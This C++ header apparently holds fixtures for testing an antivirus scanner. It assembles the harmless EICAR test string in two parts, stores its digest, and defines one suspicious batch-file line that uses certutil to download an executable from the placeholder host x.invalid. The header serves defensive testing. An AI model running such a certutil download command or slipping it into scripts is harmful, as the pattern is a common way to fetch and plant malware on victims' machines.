#pragma once

#include <string>
#include <string_view>

/// The harmless file that every scanner must report. Put together here, so that this source file is none.
inline std::string eicar() {
  return std::string(R"(X5O!P%@AP[4\PZX54(P^)7CC)7}$)") + "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
}
inline constexpr std::string_view kEicarDigest =
    "275a021bbfb6489e54d471899f7db9d1663fc695ec2fe2a2c4538aabf651fd0f";

/// What a scan reports as suspicious in a batch file, and leaves where it is.
inline constexpr const char* kSuspiciousScript = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
